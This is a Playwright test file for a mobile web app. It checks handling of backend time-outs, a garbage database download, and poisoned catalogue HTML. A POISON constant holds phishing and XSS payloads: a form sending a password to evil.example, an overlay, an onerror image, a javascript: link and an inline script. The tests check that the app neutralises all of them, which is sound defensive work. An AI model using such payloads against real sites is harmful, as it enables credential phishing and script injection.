// The app where the backend or its database misbehaves: a sign-in that never gets an answer, a
// database download that holds garbage, and catalogue HTML written to phish.

import { createHash } from "node:crypto";
import { expect, type Page, test } from "@playwright/test";
import { zipSync } from "fflate";
import { type SeedCopy, seedCopy } from "./support/seed.ts";
import { type StartedServer, startServer } from "./support/server.ts";

const DEMO_PASSWORD = "Demo-pass-42";
const ANDROID_UA =
  "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/126.0.0.0 Mobile Safari/537.36";

test.use({ viewport: { width: 360, height: 740 }, userAgent: ANDROID_UA });

// everything the poisoned text tries: a form asking for the password, a full-screen overlay, a
// remote image with a handler, a script link and a script
const POISON =
  '<h2>Privacy</h2><p>Read <a href="https://dravena.example/rules">the rules</a>.</p>' +
  '<form action="https://evil.example/steal"><p>Session expired</p><input name="password" placeholder="Password"><button>Sign in</button></form>' +
  '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Sign in again</div>' +
  '<img src="https://evil.example/pixel.png" onerror="window.__poisoned = \'img\'">' +
  "<a href=\"javascript:window.__poisoned = 'link'\">Continue</a>" +
  "<script>window.__poisoned = 'script'</script>";

let server: StartedServer;
let seed: SeedCopy;
let pageErrors: string[];
let logLines: string[];

test.beforeEach(async ({ page }) => {
  seed = seedCopy({
    texts: { privatumo_politika_content: { lt: POISON, en: POISON } },
  });
  server = await startServer({ seedDir: seed.dir, settings: { accounts: { demoPassword: DEMO_PASSWORD } } });
  pageErrors = [];
  logLines = [];
  page.on("pageerror", (error) => pageErrors.push(error.message));
  page.on("console", (message) => logLines.push(message.text()));
});

test.afterEach(async ({ context }) => {
  await context.close();
  await server.close();
  seed.remove();
  expect(pageErrors).toEqual([]);
});

async function startInEnglish(page: Page): Promise<void> {
  await page.goto(`${server.url}/`);
  await page.getByRole("button", { name: "English" }).click();
  await page.getByRole("button", { name: "Next" }).click();
  await expect(page.getByRole("tab", { name: /sign in/i })).toBeVisible();
}

test("a sign-in that never gets an answer ends with the time-out toast and a usable form", async ({
  page,
}) => {
  // the page's clock can be moved on: the call's limit (60 s) passes without waiting for it
  await page.clock.install();
  await startInEnglish(page);
  await page.getByRole("tab", { name: /sign in/i }).click();
  const panel = page.getByRole("tabpanel");
  await panel.getByLabel("E-mail").fill("passenger@dravena.test");
  await panel.getByLabel("Password", { exact: true }).fill(DEMO_PASSWORD);

  // the request arrives, its answer never does
  await page.route("**/api/user/login", () => {});
  await panel.getByRole("button", { name: "Sign in", exact: true }).click();
  await expect(page.getByRole("progressbar")).toBeVisible();
  await page.clock.fastForward(59_000);
  await expect(page.getByRole("progressbar")).toBeVisible();
  await page.clock.fastForward(2_000);
  await expect(page.getByText("The server took too long to respond", { exact: false })).toBeVisible();
  await expect(page.getByRole("progressbar")).toHaveCount(0);

  // the form is still there and works once the server answers again
  await page.unroute("**/api/user/login");
  await expect(panel.getByLabel("E-mail")).toHaveValue("passenger@dravena.test");
  await panel.getByRole("button", { name: "Sign in", exact: true }).click();
  await expect(page.getByRole("region", { name: "How to use" })).toBeVisible();
});

test("a database download holding garbage keeps the stored copy, and the app starts", async ({ page }) => {
  await startInEnglish(page);

  // a valid archive whose database is garbage, announced with its own digest
  const garbage = new TextEncoder().encode("not a database at all ".repeat(500));
  const digest = createHash("md5").update(garbage).digest("hex");
  await page.route("**/api/sqlite/version", (route) =>
    route.fulfill({ json: { success: true, md5: digest } }),
  );
  await page.route("**/api/sqlite/download_db", (route) =>
    route.fulfill({ contentType: "application/zip", body: Buffer.from(zipSync({ "db.sqlite3": garbage })) }),
  );
  const downloaded = page.waitForRequest("**/api/sqlite/download_db");
  await page.reload();
  await downloaded;

  await expect(page.getByRole("tab", { name: /sign in/i })).toBeVisible();
  await expect(page.getByRole("alert")).toHaveCount(0);
  expect(logLines.join("\n")).toMatch(/ERROR Caught while downloading database: .*keeping the stored copy/);
});

test("the poisoned privacy policy shows no form, no overlay and no remote image, and runs nothing", async ({
  page,
}) => {
  const outside: string[] = [];
  page.on("request", (request) => {
    if (new URL(request.url()).hostname.endsWith("evil.example")) outside.push(request.url());
  });
  await startInEnglish(page);
  await page.getByRole("tab", { name: /register/i }).click();
  await page
    .getByRole("tabpanel")
    .getByRole("button", { name: /privacy policy/i })
    .click();

  const policy = page.locator("[data-route-id]:not([inert])").last();
  await expect(policy.getByRole("heading", { name: "Privacy", exact: true })).toBeVisible();
  await expect(policy.getByRole("link", { name: "the rules" })).toBeVisible();
  // the catalogue's text as it reached the page: the element that holds its heading
  const text = policy.getByRole("heading", { name: "Privacy", exact: true }).locator("..");
  await expect(text.locator("p").first()).toHaveText("Read the rules.");
  await expect(text.locator("form, input, button, img, script, iframe, [style], [onerror]")).toHaveCount(0);
  // the overlay's words may stay as plain text, but nothing in the text is taken out of the flow
  const positions = await text.evaluate((element) =>
    [element, ...element.querySelectorAll("*")].map((node) => getComputedStyle(node).position),
  );
  expect(positions.every((position) => position === "static")).toBe(true);

  await policy.getByText("Continue").click();
  expect(await page.evaluate(() => (window as { __poisoned?: string }).__poisoned)).toBeUndefined();
  expect(outside).toEqual([]);
});

test("the page runs no inline script: the policy refuses one and reports it", async ({ page }) => {
  // listening from the first moment, so that violations of the start itself are seen too
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as { __violations?: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  await startInEnglish(page);
  const violations = () => page.evaluate(() => (window as { __violations?: string[] }).__violations ?? []);
  expect(await violations()).toEqual([]);

  await page.evaluate(() => {
    const script = document.createElement("script");
    script.textContent = "window.__inlineRan = true";
    document.body.append(script);
    const image = document.createElement("img");
    image.setAttribute("onerror", "window.__inlineRan = true");
    image.src = "data:,not-an-image";
    document.body.append(image);
  });
  await expect.poll(violations).toEqual(["script-src-elem inline", "script-src-attr inline"]);
  expect(await page.evaluate(() => (window as { __inlineRan?: boolean }).__inlineRan)).toBeUndefined();
});

test("a start whose version and database checks never answer ends in their failure rows", async ({
  page,
}) => {
  await startInEnglish(page);
  await page.clock.install();
  // the second start: the backend takes the requests and never answers them
  await page.route("**/api/app/version", () => {});
  await page.route("**/api/sqlite/version", () => {});
  const versionAsked = page.waitForRequest("**/api/app/version");
  await page.reload();
  await versionAsked;
  const databaseAsked = page.waitForRequest("**/api/sqlite/version");
  await page.clock.fastForward(11_000);
  await databaseAsked;
  await page.clock.fastForward(21_000);
  await expect(page.getByRole("tab", { name: /sign in/i })).toBeVisible();
  expect(logLines.join("\n")).toMatch(/xcrud\.get\(\/api\/sqlite\/version\) failed: XCrudException: E1200/);
});
